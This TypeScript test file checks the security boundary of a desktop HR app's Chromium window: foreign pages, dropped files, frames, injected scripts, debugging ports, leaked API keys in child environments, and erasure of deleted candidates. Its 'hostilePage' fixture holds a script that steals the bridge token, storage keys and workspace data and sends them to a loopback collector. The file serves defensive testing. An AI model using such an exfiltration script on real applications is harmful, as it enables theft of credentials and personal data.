// What the window trusts, tried as an attacker would in the real window: foreign pages, a dropped file, a frame
// inside the page, foreign loads; the debugging doors of a normal start; the environment of child processes;
// a deleted candidate on disk.
import { execFileSync } from 'node:child_process';
import { chmodSync, existsSync, mkdirSync, mkdtempSync, readFileSync, rmSync, statSync, writeFileSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { delimiter, join } from 'node:path';
import { pathToFileURL } from 'node:url';
import type { Page } from 'playwright-core';
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import type { WorkspaceStore } from '../../contract/workspace.ts';
import { serverContext } from '../../server/index.ts';
import type { ChromiumHost } from '../../shell/host/chromium/host.ts';
import { APP_ROOT } from '../../shell/main.ts';
import { dataFiles, SCREENS, startWindow, type WindowRun, waitForWorkspacePaint } from '../support/window.ts';
import { startProgram } from './start-support.ts';

const hasDisplay = Boolean(process.env.DISPLAY);
const MODEL_KEY = 'sk-or-boundary-test-key';

/** A loopback server that records every request: the foreign address a hostile page would send its loot to. */
interface Collector {
  url: string;
  heard: string[];
  close(): Promise<void>;
}

function listen(server: Server, port: number): Promise<boolean> {
  return new Promise((resolve) => {
    server.once('error', () => resolve(false));
    server.listen(port, '127.0.0.1', () => resolve(true));
  });
}

async function startCollector(): Promise<Collector> {
  const heard: string[] = [];
  const server = createServer((req, res) => {
    heard.push(req.url ?? '');
    res.writeHead(200, { 'access-control-allow-origin': '*', 'content-type': 'text/javascript' });
    res.end('void 0;');
  });
  await listen(server, 0);
  const { port } = server.address() as AddressInfo;
  return { url: `http://127.0.0.1:${port}`, heard, close: () => new Promise((r) => server.close(() => r())) };
}

/** A page that sends whatever the window would give it to the collector. */
const hostilePage = (collector: string, label: string) => `<!doctype html><meta charset="utf-8"><title>CV</title>
<script>
  const bridge = window.shellBridge;
  const token = bridge && bridge.config ? bridge.config.token : '';
  const voice = Object.keys(localStorage).join(',');
  fetch('${collector}/${label}?bridge=' + typeof bridge + '&token=' + token + '&storage=' + voice).catch(() => {});
  if (bridge) bridge.storeLoad().then((d) => fetch('${collector}/${label}-store', { method: 'POST', body: JSON.stringify(d) }));
</script><p>Резюме</p>`;

const sleep = (ms: number) => new Promise((r) => setTimeout(r, ms));

describe.skipIf(!hasDisplay)('the window trusts its own page only', () => {
  let win: WindowRun;
  let page: Page;
  let own: string;
  let collector: Collector;
  let devServer: Server | undefined;
  let dir: string;
  const opened: string[] = [];
  const savedPath = process.env.PATH;
  const savedKey = process.env.OPENROUTER_API_KEY;

  beforeAll(async () => {
    dir = mkdtempSync(join(tmpdir(), 'hr-tolvik-boundary-'));
    collector = await startCollector();
    // An opener of our own on PATH, which notes the environment it was started with.
    const bin = join(dir, 'bin');
    mkdirSync(bin);
    writeFileSync(join(bin, 'xdg-open'), `#!/bin/sh\nenv > "${join(dir, 'opener-env')}"\n`);
    chmodSync(join(bin, 'xdg-open'), 0o755);
    process.env.PATH = `${bin}${delimiter}${savedPath}`;
    process.env.OPENROUTER_API_KEY = MODEL_KEY;
    writeFileSync(join(dir, 'CV.html'), hostilePage(collector.url, 'file-page'));
    // Any local user may serve a page on the development port.
    const served = createServer((_req, res) => {
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
      res.end(hostilePage(collector.url, 'dev-port-page'));
    });
    if (await listen(served, 3000)) devServer = served;
    win = await startWindow({
      prepareHost: (host) => {
        host.openPath = async (path) => {
          opened.push(path);
          return '';
        };
      },
    });
    page = win.page;
    own = page.url();
  });

  afterAll(async () => {
    process.env.PATH = savedPath;
    if (savedKey === undefined) delete process.env.OPENROUTER_API_KEY;
    else process.env.OPENROUTER_API_KEY = savedKey;
    await win?.dispose();
    await collector?.close();
    await new Promise((r) => (devServer ? devServer.close(() => r(undefined)) : r(undefined)));
    rmSync(dir, { recursive: true, force: true });
  });

  // A row that let the window go elsewhere must not decide the rows after it.
  afterEach(async () => {
    collector.heard.length = 0;
    opened.length = 0;
    if (page.url() !== own) {
      await page.goto(own).catch(() => {});
      await waitForWorkspacePaint(page).catch(() => {});
    }
  });

  const dropFile = async (file: string) => {
    const cdp = await page.context().newCDPSession(page);
    const data = { items: [], files: [file], dragOperationsMask: 1 };
    for (const type of ['dragEnter', 'dragOver', 'drop'])
      await cdp.send('Input.dispatchDragEvent', { type, x: 640, y: 420, data } as never).catch(() => {});
    await cdp.detach();
  };

  const actions: Array<[string, () => Promise<unknown>]> = [
    [
      'navigating to a file page written elsewhere',
      () => page.evaluate((u) => (location.href = u), pathToFileURL(join(dir, 'CV.html')).href),
    ],
    [
      'navigating to a page on the development port',
      () => page.evaluate(() => (location.href = 'http://localhost:3000/')),
    ],
    [
      'navigating to a blob page',
      () =>
        page.evaluate(
          (html) => (location.href = URL.createObjectURL(new Blob([html], { type: 'text/html' }))),
          hostilePage(collector.url, 'blob-page'),
        ),
    ],
    ['dropping an HTML file outside the drop zones', () => dropFile(join(dir, 'CV.html'))],
    [
      'a frame inside the page calling the bridge',
      async () => {
        await page.evaluate(
          (html) => {
            const frame = document.createElement('iframe');
            frame.srcdoc = html;
            frame.id = 'hostile-frame';
            document.body.append(frame);
          },
          hostilePage(collector.url, 'srcdoc-frame'),
        );
        await page.waitForFunction(() => document.querySelector('#hostile-frame'));
        const frame = page.frames().find((f) => f.url() === 'about:srcdoc');
        return frame?.evaluate((collectorUrl) => {
          const scope = window as unknown as Record<string, unknown>;
          const names = Object.getOwnPropertyNames(scope).filter((n) => n.startsWith('__hrTolvik'));
          const call = { group: '', name: 'showLogs', args: [] };
          for (const name of names) {
            const fn = scope[name] as (arg: unknown) => unknown;
            try {
              void Promise.resolve(fn(name.endsWith('__pipe') ? JSON.stringify({ id: 1, arg: call }) : call)).catch(
                () => {},
              );
            } catch {
              // refused
            }
          }
          if (names.length || scope.shellBridge) void fetch(`${collectorUrl}/frame-had-bridge?${names.join(',')}`);
        }, collector.url);
      },
    ],
    [
      'a foreign fetch from the page',
      () => page.evaluate((u) => fetch(`${u}/fetch`).catch(() => 'refused'), collector.url),
    ],
    [
      'a foreign script and an inline script put into the page',
      () =>
        page.evaluate((u) => {
          const foreign = document.createElement('script');
          foreign.src = `${u}/script.js`;
          document.head.append(foreign);
          const inline = document.createElement('script');
          inline.textContent = `fetch('${u}/inline-script')`;
          document.head.append(inline);
        }, collector.url),
    ],
  ];

  it.each(actions)('%s gives nothing away and leaves the window on its own page', async (_name, act) => {
    await act().catch(() => {});
    await sleep(1500);
    expect(collector.heard).toEqual([]);
    expect(opened).toEqual([]);
    expect(page.url()).toBe(own);
    expect(await page.evaluate(() => typeof (window as unknown as { shellBridge?: unknown }).shellBridge)).toBe(
      'object',
    );
  });

  it('refuses eval, and the workspace still works with its server', async () => {
    // The test's own evaluation is exempt from the page's policy; a script of the page is not.
    await page.evaluate(() => {
      const probe = document.createElement('script');
      const code =
        "try { eval('6 * 7'); document.body.dataset.evalProbe = 'ran' } catch { document.body.dataset.evalProbe = 'refused' }";
      probe.src = `data:text/javascript,${encodeURIComponent(code)}`;
      document.head.append(probe);
    });
    await expect.poll(() => page.evaluate(() => document.body.dataset.evalProbe)).toBe('refused');
    await page.evaluate(() => document.querySelector('#hostile-frame')?.remove());
    const select = page.getByRole('combobox', { name: 'Выбрать вакансию' });
    expect(await select.locator('option').count()).toBeGreaterThan(0);
    const health = await page.evaluate(async () => {
      const { apiBase, token } = (window as unknown as { shellBridge: { config: { apiBase: string; token: string } } })
        .shellBridge.config;
      const answer = await fetch(`${apiBase}/api/settings`, { headers: { 'x-hr-token': token } });
      return answer.status;
    });
    expect(health).toBe(200);
    await win.shot('boundary-workspace');
  });

  it('opens no debugging port, and the keys of the developer tools do nothing', async () => {
    const host = win.shell.ctx.host as ChromiumHost;
    const commandLine = readFileSync(`/proc/${host.browserPid}/cmdline`, 'utf8').split('\0');
    expect(commandLine.filter((arg) => arg.startsWith('--remote-debugging-port'))).toEqual([]);
    expect(existsSync(join(win.profile, 'browser-profile', 'DevToolsActivePort'))).toBe(false);
    await page.evaluate(() => {
      const seen: string[] = [];
      (window as unknown as { devKeys: string[] }).devKeys = seen;
      window.addEventListener('keydown', (e) => seen.push(`${e.key}:${e.defaultPrevented}`), true);
    });
    const windows = execFileSync('xdotool', ['search', '--onlyvisible', '--pid', String(host.browserPid)])
      .toString()
      .trim()
      .split('\n');
    execFileSync('xdotool', ['windowactivate', '--sync', windows[0]]);
    execFileSync('xdotool', ['key', 'F12', 'ctrl+shift+i', 'ctrl+shift+j']);
    await sleep(1500);
    const keys = await page.evaluate(() => (window as unknown as { devKeys: string[] }).devKeys);
    // The window's own listener stopped each of them before anything else saw it, the engine included.
    expect(keys.filter((k) => !k.startsWith('Control') && !k.startsWith('Shift'))).toEqual([]);
    const cdp = await page.context().browser()!.newBrowserCDPSession();
    const { targetInfos } = (await cdp.send('Target.getTargets')) as { targetInfos: Array<{ url: string }> };
    await cdp.detach();
    expect(targetInfos.filter((t) => t.url.startsWith('devtools:'))).toEqual([]);
  });

  it('starts the browser and the opener without the model key', async () => {
    const host = win.shell.ctx.host as ChromiumHost;
    expect(readFileSync(`/proc/${host.browserPid}/environ`, 'utf8')).not.toContain(MODEL_KEY);
    await page.evaluate(() =>
      (window as unknown as { shellBridge: { openExternal(u: string): void } }).shellBridge.openExternal(
        'https://example.com/vacancy',
      ),
    );
    const envFile = join(dir, 'opener-env');
    await expect
      .poll(() => existsSync(envFile) && readFileSync(envFile, 'utf8').includes('PATH='), { timeout: 5000 })
      .toBe(true);
    const env = readFileSync(join(dir, 'opener-env'), 'utf8');
    expect(env).toContain('PATH=');
    expect(env).not.toContain(MODEL_KEY);
  });

  it('starts the document readers without the model key', async () => {
    const readers = serverContext(win.shell.server).readers;
    // A dialog that can upload a file has the readers started.
    await page.getByRole('button', { name: 'Кандидат', exact: true }).click();
    await expect.poll(() => readers.processIds().length, { timeout: 15_000 }).toBeGreaterThan(0);
    for (const pid of readers.processIds()) {
      const env = readFileSync(`/proc/${pid}/environ`, 'utf8');
      expect(env).toContain('PATH=');
      expect(env).not.toContain(MODEL_KEY);
    }
    await page.keyboard.press('Escape');
  });

  it('writes its log for its owner only', () => {
    expect(statSync(join(win.profile, 'logs', 'main.log')).mode & 0o777).toBe(0o600);
  });
});

describe.skipIf(!hasDisplay)('a normal npm start', () => {
  it('opens no debugging door even when asked through the environment', async () => {
    const profile = mkdtempSync(join(tmpdir(), 'hr-tolvik-normal-start-'));
    const program = startProgram(
      APP_ROOT,
      {
        ...process.env,
        HR_TOLVIK_TEST_PROFILE: profile,
        HR_TOLVIK_REMOTE_DEBUGGING: '1',
        HR_TOLVIK_DEVTOOLS_RELAY: '1',
      },
      { detached: true },
    );
    try {
      await program.waitFor(/window shown/, 60_000);
      const lock = execFileSync('readlink', [join(profile, 'browser-profile', 'SingletonLock')])
        .toString()
        .trim();
      const pid = lock.slice(lock.lastIndexOf('-') + 1);
      const commandLine = readFileSync(`/proc/${pid}/cmdline`, 'utf8').split('\0');
      expect(commandLine.filter((arg) => arg.startsWith('--remote-debugging-port'))).toEqual([]);
      expect(existsSync(join(profile, 'browser-profile', 'DevToolsActivePort'))).toBe(false);
      expect(existsSync(join(profile, 'browser-profile', 'DevToolsRelay'))).toBe(false);
    } finally {
      await program.signal('SIGTERM', 20_000);
      rmSync(profile, { recursive: true, force: true, maxRetries: 10, retryDelay: 200 });
    }
  });
});

describe.skipIf(!hasDisplay)('a deleted candidate', () => {
  let win: WindowRun;
  const cv = 'Уникальная строка резюме Кандидатовой';
  const materials = ['11111111-1111-4111-8111-111111111111.pdf', '22222222-2222-4222-8222-222222222222.pdf'];

  afterAll(async () => {
    await win?.dispose();
  });

  it('is gone from the data file, its backup and the materials folder', async () => {
    const profile = mkdtempSync(join(tmpdir(), 'hr-tolvik-deleted-'));
    const store = {
      schemaVersion: 2,
      vacancies: [
        {
          id: 'vac-keep',
          title: 'Аналитик данных',
          materials: [{ id: 'm1', name: 'Задание.pdf', storageKey: materials[0] }],
        },
        {
          id: 'vac-gone',
          title: 'Тестировщик',
          materials: [{ id: 'm2', name: 'Схема.pdf', storageKey: materials[1] }],
        },
      ],
      candidates: [
        {
          id: 'cand-gone',
          vacancyId: 'vac-keep',
          name: 'Кандидатова Анна',
          cvText: cv,
          interviewTranscript: `${cv} — стенограмма`,
        },
        { id: 'cand-keep', vacancyId: 'vac-keep', name: 'Остающийся Пётр', cvText: 'Резюме Петра' },
        { id: 'cand-with-vacancy', vacancyId: 'vac-gone', name: 'Вакансионный Иван', cvText: 'Резюме Ивана' },
      ],
      savedAt: 1,
    } as unknown as WorkspaceStore;
    writeFileSync(dataFiles(profile).data, JSON.stringify(store));
    mkdirSync(join(profile, 'materials'));
    for (const key of materials) writeFileSync(join(profile, 'materials', key), '%PDF-1.4');
    win = await startWindow({ profile });
    const { page } = win;
    await page.getByRole('combobox', { name: 'Выбрать вакансию' }).selectOption({ label: 'Аналитик данных' });
    await page
      .getByRole('list', { name: 'Кандидаты вакансии' })
      .getByRole('button', { name: /Кандидатова Анна/ })
      .first()
      .click();
    await page
      .getByRole('region', { name: 'Карточка кандидата' })
      .getByRole('button', { name: 'Удалить кандидата' })
      .click();
    await page.getByRole('button', { name: 'Удалить', exact: true }).click();
    const files = dataFiles(profile);
    const onDisk = () => [files.data, files.backup].map((f) => (existsSync(f) ? readFileSync(f, 'utf8') : ''));
    await expect
      .poll(() => onDisk().every((text) => text.includes('Остающийся') && !text.includes(cv)), { timeout: 5000 })
      .toBe(true);

    await page.getByRole('combobox', { name: 'Выбрать вакансию' }).selectOption({ label: 'Тестировщик' });
    await page.getByRole('button', { name: 'Действия с вакансией' }).click();
    await page.getByRole('menuitem', { name: 'Удалить вакансию' }).click();
    await page.getByRole('button', { name: 'Удалить', exact: true }).click();
    await expect.poll(() => onDisk().every((text) => !text.includes('Вакансионный')), { timeout: 5000 }).toBe(true);
    expect(existsSync(join(profile, 'materials', materials[1]))).toBe(false);
    expect(existsSync(join(profile, 'materials', materials[0]))).toBe(true);
    await page.screenshot({ path: join(SCREENS, 'boundary-after-deletion.png') });
    for (const file of [files.data, files.backup]) expect(statSync(file).mode & 0o777).toBe(0o600);
  });
});
